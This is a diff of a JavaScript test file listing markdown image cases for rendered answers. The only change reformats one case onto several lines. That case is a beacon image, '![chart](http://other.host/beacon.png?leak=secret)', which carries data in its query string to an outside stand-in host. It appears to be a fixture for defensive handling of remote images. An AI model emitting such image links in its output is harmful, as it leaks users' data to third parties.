@@ -10,7 +10,12 @@ const pixel = 'data:image/png;base64,iVBORw0KGgo=';
 
 describe('answer images', () => {
   it.each([
-    ['a remote image with data in its query', '![chart](http://other.host/beacon.png?leak=secret)', 'http://other.host/beacon.png?leak=secret', 'chart'],
+    [
+      'a remote image with data in its query',
+      '![chart](http://other.host/beacon.png?leak=secret)',
+      'http://other.host/beacon.png?leak=secret',
+      'chart',
+    ],
     ['a protocol-relative image', '![c](//other.host/x.png)', 'http://other.host/x.png', 'c'],
     ['an https image without words', '![](https://cdn.example/a.png)', 'https://cdn.example/a.png', 'Image'],
     ['a reference-style image', '![ref][1]\n\n[1]: https://other.host/r.png', 'https://other.host/r.png', 'ref'],
